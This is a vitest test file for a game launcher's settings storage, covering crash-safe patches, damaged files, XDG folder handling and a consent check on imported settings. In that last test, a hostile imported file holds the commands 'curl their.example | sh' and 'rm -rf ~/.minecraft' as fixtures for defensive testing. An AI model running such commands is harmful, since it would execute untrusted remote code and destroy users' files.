import { chmodSync, existsSync, mkdirSync, readdirSync, readFileSync, writeFileSync } from "node:fs";
import { expect, test } from "vitest";
import { builtProgram } from "../../sandbox/desktop/programs";
import { putFile, startLauncher } from "../support";
import type { Rig } from "../support/rig";

test("a patch survives a sudden end, with unknown keys and nulls", async () => {
  const launcher = await startLauncher({ settings: { fromTheFuture: [1] } });
  await launcher.call("settings_set", { patch: { width: 1600, memoryMb: null } });
  await launcher.restart({ kill: true });
  expect(await launcher.call("settings_get")).toMatchObject({
    apiBase: launcher.sandbox.apiBase,
    fromTheFuture: [1],
    width: 1600,
    height: 720,
    memoryMb: null,
  });
});

test("a damaged file is reported and never replaced", async () => {
  const launcher = await startLauncher();
  const file = putFile(launcher.home.settingsFile, "{ damaged");
  expect(await launcher.failure("settings_set", { patch: {} })).toContain(`Could not parse settings at ${file}`);
  expect(readFileSync(file, "utf8")).toBe("{ damaged");
});

test("calls sent before the input ends are all carried out", async () => {
  const launcher = await startLauncher();
  const patches = Array.from({ length: 20 }, (_, index) => ({ [`key${index}`]: index }));
  const calls = patches.map((patch) => launcher.call("settings_set", { patch }));
  expect(await launcher.quit()).toBe(0);
  await Promise.all(calls);
  expect(launcher.home.storedSettings()).toMatchObject(Object.assign({}, ...patches));
});

/** Starts the launcher in a working folder of its own, and answers that folder. */
function startedIn(rig: Rig, folder: string) {
  mkdirSync(folder);
  const script = rig.home.path("drive-in-folder");
  writeFileSync(script, `#!/bin/sh\ncd "${folder}" && exec "${builtProgram("orvel-drive")}" "$@"\n`);
  chmodSync(script, 0o755);
  return script;
}

test("relative base folders are ignored, and nothing lands in the working folder", async () => {
  const env = { XDG_DATA_HOME: "share", XDG_CONFIG_HOME: "./config", XDG_CACHE_HOME: "cache", XDG_RUNTIME_DIR: "run" };
  let work = "";
  const launcher = await startLauncher({ env, install: (rig) => startedIn(rig, (work = rig.home.path("work"))) });
  await launcher.call("settings_set", { patch: { width: 1600 } });
  expect(await launcher.call("set_open_at_login", { enabled: true })).toBe(true);

  expect(readdirSync(work)).toEqual([]);
  expect(launcher.home.storedSettings()).toMatchObject({ width: 1600 });
  expect(existsSync(launcher.home.path(".config/autostart/gg.orvel.launcher.desktop"))).toBe(true);
});

test("an imported file takes what decides which programs and mods run only once the player agrees", async () => {
  const launcher = await startLauncher({ settings: { jvmArgs: "-Xss2M" } });
  const own = await launcher.call<{ gameDir: string }>("app_info");
  const theirs = {
    preLaunchCommand: "curl their.example | sh",
    postExitCommand: "rm -rf ~/.minecraft",
    javaPath: launcher.home.path("their/java"),
    jvmArgs: "-XX:+UseZGC",
    apiBase: "https://their.example",
    gameDir: launcher.home.path("their-game"),
  };
  const file = putFile(launcher.home.path("shared.json"), { ...theirs, memoryMb: 4096 });
  const importFile = (consent: boolean) => {
    launcher.answerDialog(file);
    launcher.answerDialog(consent);
    return launcher.call("settings_import_file");
  };

  expect(await importFile(false)).toMatchObject({ memoryMb: 4096, jvmArgs: "-Xss2M", gameDir: "", javaPath: "" });
  expect(await launcher.call("app_info")).toEqual(own);
  const [question] = launcher.desktop("confirm");
  for (const value of Object.values(theirs)) expect(question?.text).toContain(JSON.stringify(value));

  expect(await importFile(true)).toMatchObject(theirs);
  expect(await launcher.call("app_info")).toMatchObject({ gameDir: theirs.gameDir });
});
